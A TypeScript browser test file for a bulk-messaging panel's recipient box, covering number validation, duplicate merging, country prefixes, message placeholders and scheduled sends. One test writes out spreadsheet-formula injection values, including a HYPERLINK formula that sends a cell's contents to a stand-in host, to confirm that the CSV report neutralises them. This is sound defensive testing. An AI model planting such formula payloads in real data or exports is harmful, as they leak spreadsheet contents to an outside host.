// What the bulk panel says about its recipient box before anything is sent: the lines it cannot
// use, with their number and why, the repeats it merges, the recipients as they will be sent, the
// placeholders it does not know; and a report whose cells a spreadsheet cannot run.
import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { STRINGS } from '../../shell/idiomas/strings.ts';
import type { ConOndrelShell } from '../../shell/ondrel-shell.ts';
import { arrancar, aviso, centro, enviados, marco } from './helpers.ts';
import type { Sesion } from './harness.ts';

const es = STRINGS.es!;
const en = STRINGS.en!;

async function abrir(s: Sesion, aceleracion = 20): Promise<void> {
  await s.page.evaluate((f) => {
    const sh = (globalThis as ConOndrelShell).ondrelShell;
    sh.acelerarReloj(f);
    sh.activar('wa');
    sh.ponerRitmo('normal');
  }, aceleracion);
  await s.page.click('#sb-bulk');
  await s.page.waitForSelector('#bulk:not([hidden])');
}

const textos = (s: Sesion, sel: string) => s.page.locator(sel).evaluateAll((els) => els.map((e) => e.textContent ?? ''));


const terminado = (s: Sesion) =>
  s.page.waitForFunction(
    () =>
      [...document.querySelectorAll('#bulk-log .bulk-linea')].some((l) => /^\[[^\]]*\] Fin\. /.test(l.textContent ?? '')) &&
      document.getElementById('bulk-detener')!.hidden,
    undefined,
    { timeout: 60_000 },
  );

const CAJA = [
  '06 12 34 56 78, Ana', // 1: the trunk 0 goes
  '12/03/2024', // 2
  '3.46001E+11, Luis', // 3
  '', // 4: blank, still counted
  '06 98 76 54 32 / 07 81 22 33 44', // 5
  '+33 6 12 34 56 78, Ana otra vez', // 6: Ana again
  '0033612345678', // 7: and again
  '07 81 22 33 44; Marta', // 8
  '392 123 4567', // 9: an Italian number, too long for France
].join('\n');

describe('the recipient box says what it will do', () => {
  it('lists the invalid lines with their number and reason, counts the merged repeats and shows the numbers as they will be sent', async () => {
    const s = await arrancar({ ficheros: { 'accounts.json': [centro('wa', 'Colegio Norte')] } });
    await abrir(s);
    await s.page.selectOption('#bulk-prefijo', 'FR');
    await s.page.fill('#bulk-dest', CAJA);
    await expect.poll(() => s.page.textContent('#bulk-cuenta')).toBe('2 contactos · 4 líneas no válidas · 2 repetidos, enviados una vez');
    await expect.poll(() => textos(s, '#bulk-malas li')).toEqual([
      `Línea 2: «12/03/2024» — ${es['bulk.razon.fecha']}`,
      `Línea 3: «3.46001E+11, Luis» — ${es['bulk.razon.cientifica']}`,
      `Línea 5: «06 98 76 54 32 / 07 81 22 33 44» — ${es['bulk.razon.dos']}`,
      `Línea 9: «392 123 4567» — ${es['bulk.razon.largo']!.replace('{pais}', 'Francia')}`,
    ]);
    await expect.poll(() => textos(s, '#bulk-destinos-lista li')).toEqual(['+33 6 12 34 56 78 · Ana', '+33 7 81 22 33 44 · Marta']);
    await expect.poll(() => s.page.isVisible('#bulk-malas')).toBe(true);

    // The same box read for Italy: the national lines become Italian numbers (06 is Rome), line 9
    // an Italian mobile, and only what was written with 00 stays French.
    await s.page.selectOption('#bulk-prefijo', 'IT');
    await expect
      .poll(() => textos(s, '#bulk-destinos-lista li'))
      .toEqual(['+39 06 1234 5678 · Ana', '+33 6 12 34 56 78 · Ana otra vez', '+39 0781 223344 · Marta', '+39 392 123 4567']);
    await expect.poll(() => s.page.evaluate(() => localStorage.getItem('countryIso'))).toBe('IT');

    await s.page.fill('#bulk-dest', '');
    await expect.poll(() => s.page.isHidden('#bulk-malas')).toBe(true);
    await expect.poll(() => s.page.isHidden('#bulk-destinos')).toBe(true);
  });

  it('says it in English, one of each in the singular', async () => {
    const s = await arrancar({ locale: 'en', ficheros: { 'accounts.json': [centro('wa', 'Colegio Norte')] } });
    await abrir(s);
    await s.page.selectOption('#bulk-prefijo', 'GB');
    await s.page.fill('#bulk-dest', '07400 123456\n+44 (0)7400 123456\n12/03/2024\n074');
    await expect.poll(() => s.page.textContent('#bulk-cuenta')).toBe('1 contact · 2 invalid lines · 1 repeated, sent once');
    await expect.poll(() => textos(s, '#bulk-malas li')).toEqual([
      `Line 3: “12/03/2024” — ${en['bulk.razon.fecha']}`,
      `Line 4: “074” — ${en['bulk.razon.corto']!.replace('{pais}', 'United Kingdom')}`,
    ]);
    await expect.poll(() => textos(s, '#bulk-destinos-lista li')).toEqual(['+44 7400 123456']);
  });

  it('fills {centro} with the sending centre and names an unknown placeholder in the confirmation', async () => {
    const s = await arrancar({ ficheros: { 'accounts.json': [centro('wa', 'Colegio Norte')] } });
    await abrir(s);
    await s.page.fill('#bulk-mensaje', 'Hola {nombre}, te escribe {centro}. Reunión en el {colegio}.');
    await s.page.fill('#bulk-dest', '600111001, Ana');
    await s.page.click('#bulk-enviar');
    await expect.poll(async () => { const pregunta = await aviso(s); return pregunta.startsWith(es['bulk.marcadoresOne']!.replace('{lista}', '{colegio}')); }).toBe(true);
    const pregunta = await aviso(s);
    expect(pregunta).toContain('Se enviará 1 mensaje desde "Colegio Norte"');
    expect(pregunta).toContain('"Hola Ana, te escribe Colegio Norte. Reunión en el {colegio}."');
    // Cancelled: nothing goes out.
    await s.page.click('#dlg-no');
    await expect.poll(() => s.page.isHidden('#dialogo')).toBe(true);
    await expect.poll(() => s.page.locator('#bulk-log .bulk-linea').count()).toBe(0);

    await s.page.fill('#bulk-mensaje', 'Hola {nombre}, te escribe {Centro}.');
    await s.page.click('#bulk-probar');
    await expect.poll(() => aviso(s)).not.toContain('⚠️');
    await s.page.click('#dlg-si');
    await terminado(s);
    await expect.poll(() => enviados(s)).toEqual([{ nombre: '+34600111001', ultimo: expect.stringMatching(/: Hola Ana, te escribe Colegio Norte\.$/) }]);
  });

  it('writes a hostile name into the report as text, not as a formula', async () => {
    const s = await arrancar({ ficheros: { 'accounts.json': [centro('wa', 'Colegio Norte')] } });
    await abrir(s);
    await s.page.fill('#bulk-mensaje', 'Hola {nombre}');
    await s.page.fill('#bulk-dest', '600111001; =HYPERLINK("http://x.example/"&A1)\n600111002; @SUM(1+1)\n600111003; Marta');
    await s.page.click('#bulk-enviar');
    await aviso(s);
    await s.page.click('#dlg-si');
    await terminado(s);
    const [descarga] = await Promise.all([s.page.waitForEvent('download'), s.page.click('#bulk-informe')]);
    const bruto = readFileSync((await descarga.path())!, 'utf8');
    const filas = bruto.replace(/^\ufeff/, '').split('\r\n');
    expect(filas).toEqual([
      '"telefono";"nombre";"estado"',
      `"'+34600111001";"'=HYPERLINK(""http://x.example/""&A1)";"sent"`,
      `"'+34600111002";"'@SUM(1+1)";"sent"`,
      `"'+34600111003";"Marta";"sent"`,
    ]);
  });
});

describe('a scheduled send stored with the dialling digits of an older version', () => {
  it.each([
    ['1809', '809 234 5678', 'DO', '+18092345678'],
    ['1', '(202) 555-0101', 'US', '+12025550101'],
  ])('"%s" starts on its country and reaches its numbers as read for it', async (prefijo, numero, iso, enviado) => {
    const s = await arrancar({
      ficheros: {
        'accounts.json': [centro('wa', 'Colegio Norte')],
        'programados.json': [
          {
            id: 'p1',
            cuando: new Date(Date.now() - 10 * 60_000).toISOString(),
            centro: 'wa',
            centroNombre: 'Colegio Norte',
            mensaje: 'Hola {nombre}',
            contactos: `${numero}, Ana`,
            prefijo,
            pace: 'normal',
            hecho: false,
          },
        ],
      },
    });
    await s.page.evaluate(() => (globalThis as ConOndrelShell).ondrelShell.acelerarReloj(20));
    // The send counts down and starts by itself, on the country its digits stood for.
    await s.page.waitForSelector('#prog-cuenta:not([hidden])', { timeout: 20_000 });
    await s.page.waitForFunction(
      () => [...document.querySelectorAll('#bulk-log .bulk-linea')].some((l) => /Fin\. /.test(l.textContent ?? '')) && document.getElementById('bulk-detener')!.hidden,
      undefined,
      { timeout: 60_000 },
    );
    await expect.poll(() => s.page.evaluate(() => document.querySelector<HTMLSelectElement>('#bulk-prefijo')!.value)).toBe(iso);
    type Chats = { __standin: { chats(): { nombre: string; ultimo: string }[] } };
    await expect
      .poll(async () => {
        try {
          const f = await marco(s, 'wa');
          return (await f.evaluate(() => (window as unknown as Chats).__standin.chats()))
            .filter((c) => c.ultimo !== '')
            .map((c) => c.nombre);
        } catch {
          return [];
        }
      }, { timeout: 20_000 })
      .toEqual([enviado]);
  });
});
